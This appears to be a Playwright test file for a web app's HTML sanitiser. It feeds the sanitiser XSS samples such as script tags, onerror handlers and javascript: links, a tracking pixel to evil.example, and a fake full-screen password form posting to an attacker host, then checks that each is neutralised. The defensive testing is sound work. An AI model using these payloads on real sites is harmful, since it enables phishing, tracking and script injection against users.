// The sanitiser runs in the real browser engine: DOM emulations parse markup differently.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { build } from 'esbuild';
import type { Browser, Page } from 'playwright-core';
import { launchBrowser } from './browser';
import { signedInPage } from './signin-helper';
import { it as italian } from '../src/texts/it';
import { en as english } from '../src/texts/en';
import { ATTACKS, FIXTURE_SITE, KEPT, SITE_IMAGES } from '../src/ui/sanitize.fixture';

// One browser page serves these cases: the sanitiser is bundled once, loaded into a blank page as
// a global, and each case hands it markup and compares the string that comes back.
describe('sanitizeHtml', () => {
  let browser: Browser;
  let page: Page;
  /** Every address the page asked for. */
  const requested: string[] = [];

  beforeAll(async () => {
    // The entry is given inline and resolved against the working directory, so the tests must be
    // started from the folder that holds src. The iife format with globalName puts the exports on
    // window.rich, and write: false keeps the result in memory for the script tag below.
    const bundle = await build({
      stdin: { contents: "export { sanitizeHtml } from './src/ui/sanitize';", resolveDir: process.cwd(), loader: 'ts' },
      bundle: true,
      format: 'iife',
      globalName: 'rich',
      write: false,
    });
    browser = await launchBrowser();
    page = await browser.newPage();
    // Set before any content, so that each request of the page is noted and then answered here
    // with an empty 404. An address on another host is therefore recorded without a connection to
    // that host.
    await page.route('**/*', (route) => {
      requested.push(route.request().url());
      return route.fulfill({ status: 404, body: '' });
    });
    await page.setContent('<!DOCTYPE html><html><body></body></html>');
    await page.addScriptTag({ content: bundle.outputFiles[0].text });
  });
  afterAll(async () => {
    // The browser is undefined when the launch itself failed; the optional call keeps the teardown
    // from adding a second error to the first.
    await browser?.close();
  });

  // The inner function runs in the page and cannot see variables of the test, so both values
  // travel as one serialised tuple. Without a site the sanitiser gets undefined for it.
  const sanitize = (html: string, site?: string) =>
    page.evaluate(([h, s]) => (window as any).rich.sanitizeHtml(h, { site: s }) as string, [html, site] as const);

  // Each pair is the input and the exact string expected, so leftover spaces and entities count:
  // dropping the script in the first row leaves a single space before "tre". An ion-icon is judged
  // by its name: "star" vanishes whole, while "location-sharp" stays but loses src and onclick.
  it.each([
    ['Uno <b>due</b><script>alert(1)</script> tre', 'Uno <b>due</b> tre'],
    ['<img src="/a.jpg" onerror="alert(1)">testo', '<img src="/a.jpg">testo'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<a href="/event/12" onclick="x()">evento</a>', '<a href="/event/12">evento</a>'],
    ['prima<iframe src="https://x.test"></iframe><object data="x"></object>dopo', 'primadopo'],
    ['<ion-icon name="star" src="https://x.test/a.svg" onclick="x()"></ion-icon>', ''],
    ['<ion-icon name="location-sharp" src="https://x.test/a.svg" onclick="x()"></ion-icon>', '<ion-icon name="location-sharp"></ion-icon>'],
    ['<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', ''],
    ['Uno<br>Due &amp; tre', 'Uno<br>Due &amp; tre'],
  ])('%s', async (input, output) => {
    expect(await sanitize(input)).toBe(output);
  });

  it.each(ATTACKS)('defeats %s', async (_what, markup, left) => {
    expect(await sanitize(markup, FIXTURE_SITE)).toBe(left);
  });

  it.each(KEPT)('keeps %s', async (_what, markup, left) => {
    expect(await sanitize(markup, FIXTURE_SITE)).toBe(left);
  });

  // A null in the third column stands for a refused image, which must turn into the placeholder
  // span. Otherwise it is the address expected in the output, which may differ from the one given.
  // The address is pasted between double quotes, so a fixture address must not contain one.
  it.each(SITE_IMAGES)('with the site %s, keeps the image %s as %s', async (site, src, kept) => {
    const out = await sanitize(`<img src="${src}">`, site);
    expect(out).toBe(kept === null ? '<span class="rich-image-blocked"></span>' : `<img src="${kept}">`);
  });

  // Whole strings are compared, so a text whose markup the sanitiser would rewrite in even one
  // character fails here, in either language.
  it('keeps the rich texts of both tables as written', async () => {
    for (const table of [italian, english]) {
      for (const key of ['gps_attiva_ios', 'tasso_di_risposta_desc', 'registrazione_effettuata']) {
        expect(await sanitize(table[key])).toBe(table[key]);
      }
    }
  });

  it('fetches nothing from another host, neither while sanitising nor once shown', async () => {
    const tracker = '<img src="https://evil.example/pixel.gif?who=reader"><img srcset="https://evil.example/s.gif 1x">';
    // The list is shared with the earlier cases, whose images may have left addresses in it, so it
    // is emptied in place first.
    requested.length = 0;
    await page.evaluate(async (h) => {
      document.body.innerHTML = (window as any).rich.sanitizeHtml(h, { site: 'https://site.test' });
      // An image load starts after the markup is inserted. The pause gives it time to reach the
      // route handler; without it the list could be empty simply because it was read too early.
      await new Promise((r) => setTimeout(r, 300));
    }, tracker);
    expect(requested).toEqual([]);
    // The same markup shown as it is does reach the other host.
    await page.evaluate(async (h) => {
      document.body.innerHTML = h;
      await new Promise((r) => setTimeout(r, 300));
    }, tracker);
    // This is the control for the empty list above: it proves that the pause is long enough and
    // that the handler does see such requests. One recorded address is enough.
    expect(requested.some((u) => u.startsWith('https://evil.example/'))).toBe(true);
  });
});

/** The markup as a member types it in a short: the server escapes only < and >, the app decodes numeric references. */
const asTyped = (html: string) => html.replace(/</g, '&#60;').replace(/>/g, '&#62;');

// These tests go through the whole path, from the compose window to the server and back to the
// wall. They share one signed-in page, so each short carries a mark by which its own test finds
// it.
describe('a short carrying markup, on the home wall', () => {
  let browser: Browser;
  let page: Page;
  beforeAll(async () => {
    ({ browser, page } = await signedInPage());
    await page.locator('.home-page article.short').first().waitFor();
  });
  afterAll(async () => {
    await browser?.close();
  });

  // The limit applies to the escaped text, where each angle bracket takes five characters: "<b>"
  // has 3 characters but is typed as 11.
  async function writeShort(text: string) {
    expect(text.length).toBeLessThanOrEqual(250);
    await page.locator('.vel-compose-button').click();
    const field = page.locator('.sw-text textarea');
    await field.waitFor();
    await field.fill(text);
    // The wait for the wall's reload is created before the click, since a quick answer could
    // otherwise arrive before anyone listens for it.
    const reloaded = page.waitForResponse((r) => r.url().includes('JsonTwitsHome'));
    await page.locator('.sw-send').click();
    await reloaded;
    await page.locator('.sw-text').waitFor({ state: 'detached' });
  }

  it('shows a fake full-screen sign-in form as its text: no form, no field, nothing over the screen', async () => {
    // The remainder is 0 to 999, so a clock value ending in 567 gives "Accedi567". It keeps the
    // mark short and tells this short from those of earlier runs.
    const mark = `Accedi${Date.now() % 1000}`;
    await writeShort(
      asTyped(
        `<div class="ion-page" style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://evil.example/">` +
          `<input name="p" type="password"><button>${mark}</button></form></div>`,
      ),
    );
    const short = page.locator('.home-page article.short', { hasText: mark });
    await short.waitFor();
    const text = short.locator('.short-text');
    // count() reads the page at once without waiting, so a zero means something only because the
    // short was waited for first.
    expect(await text.locator('form, input, button, textarea, select, iframe').count()).toBe(0);
    // Searched in the whole page, in case the form ended up outside the short's text.
    expect(await page.locator('form[action^="https://evil.example"]').count()).toBe(0);

    // Every point of the screen that the short's markup takes lies inside the short's own box.
    const outside = await text.evaluate((el) => {
      const box = el.closest('article')!.getBoundingClientRect();
      const misses: string[] = [];
      // Samples the window on a grid of 40 pixels starting at 5: with a width of 390, x takes 5,
      // 45 and so on up to 365.
      for (let x = 5; x < innerWidth; x += 40) {
        for (let y = 5; y < innerHeight; y += 40) {
          const hit = document.elementFromPoint(x, y);
          const inBox = x >= box.left && x <= box.right && y >= box.top && y <= box.bottom;
          // elementFromPoint gives the topmost element, so a layer spread over the screen would be
          // hit at points outside the article. Only descendants of the text element count, not the
          // element itself.
          if (hit && el.contains(hit) && hit !== el && !inBox) misses.push(`${x},${y}`);
        }
      }
      // Catches a positioned element too small to be hit by the grid, or one that stays within the
      // box.
      const positioned = Array.from(el.querySelectorAll('*')).filter((d) => getComputedStyle(d).position !== 'static').length;
      return { misses, positioned };
    });
    expect(outside).toEqual({ misses: [], positioned: 0 });
    // The controls around it still take taps.
    const compose = await page.locator('.vel-compose-button').evaluate((b) => {
      const r = b.getBoundingClientRect();
      return b.contains(document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2));
    });
    expect(compose).toBe(true);
  });

  it('shows an image of another host as a placeholder and a script link as text', async () => {
    const mark = `ok${Date.now() % 1000}`;
    // The mark sits inside the link, so finding the short also shows that the link's text
    // survived.
    await writeShort(asTyped(`<img src="https://evil.example/p.gif"><a href="javascript:alert(1)" onclick="alert(2)">${mark}</a>`));
    const text = page.locator('.home-page article.short', { hasText: mark }).locator('.short-text');
    await text.waitFor();
    expect(await text.locator('img').count()).toBe(0);
    expect(await text.locator('.rich-image-blocked').count()).toBe(1);
    // The link element remains, but with no attributes at all: neither href nor onclick may be
    // left.
    expect(await text.locator('a').evaluate((a) => a.getAttributeNames())).toEqual([]);
  });
});
